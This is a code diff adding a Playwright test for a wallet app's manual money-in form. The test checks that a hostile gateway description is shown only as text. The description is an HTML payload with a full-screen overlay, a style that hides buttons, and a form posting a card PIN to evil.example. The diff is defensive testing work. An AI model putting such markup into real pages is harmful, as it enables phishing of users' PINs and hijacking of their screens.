@@ -1,5 +1,6 @@
 import { expect, test, type Page } from '@playwright/test';
-import { watchConsole } from './support';
+import inputFields from '../mock_service/money_in/money_in_input_fields.json' with { type: 'json' };
+import { overrideService, watchConsole } from './support';
 import { openRoute, received, route, startSignedIn } from './wallet_support';
 
 const moneyIn = (page: Page) => route(page, '/moneyInScreen');
@@ -27,6 +28,15 @@ async function openManualForm(page: Page) {
   await moneyIn(page).getByRole('button', { name: 'Money In' }).click();
   await expect(manual(page).getByLabel('Sender Name')).toBeVisible();
 }
+
+// Instructions that try to take the screen over: a sheet over every button, a style that hides
+// the buttons, and a form that would post a typed PIN to another site.
+const hostileDescription =
+  '<p>Pay to account 0123 4567 89.</p>' +
+  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Tap to continue</div>' +
+  '<style>button { visibility: hidden !important }</style>' +
+  '<form action="https://evil.example/pin" method="post" target="_top">' +
+  '<input name="pin" placeholder="Card PIN"><button type="submit">Verify PIN</button></form>';
 
 async function choose(page: Page, field: RegExp, option: string) {
   await manual(page).getByRole('button', { name: field }).click();
@@ -101,4 +111,32 @@ test('a cancelled pick changes nothing and a second pick replaces the first', as
   await attachSlip(page);
   await attachSlip(page);
   await expect(manual(page).getByRole('img', { name: 'Payment Slip' })).toHaveCount(1);
+});
+
+test('instructions that try to cover the screen or post a form are shown as text only', async ({
+  page,
+}) => {
+  await overrideService(page, [
+    {
+      method: 'get',
+      path: '/agent/money-in/manual/input-fields',
+      body: {
+        ...inputFields,
+        data: { ...inputFields.data, gateway: { desc: hostileDescription } },
+      },
+    },
+  ]);
+  await openManualForm(page);
+  await expect(manual(page).getByText('Pay to account 0123 4567 89.')).toBeVisible();
+  await expect(manual(page).getByPlaceholder('Card PIN')).toHaveCount(0);
+  await expect(manual(page).getByRole('button', { name: 'Verify PIN' })).toHaveCount(0);
+  await expect(page.locator('form[action], [style*="fixed"], style:not(head style)')).toHaveCount(
+    0,
+  );
+
+  // A click lands on the button only when nothing covers it.
+  await manual(page).getByLabel('Sender Name').fill('Nadia Rahman');
+  await attachSlip(page);
+  await manual(page).getByRole('button', { name: 'Submit' }).click({ timeout: 5000 });
+  await expect(preview(page)).toBeVisible();
 });
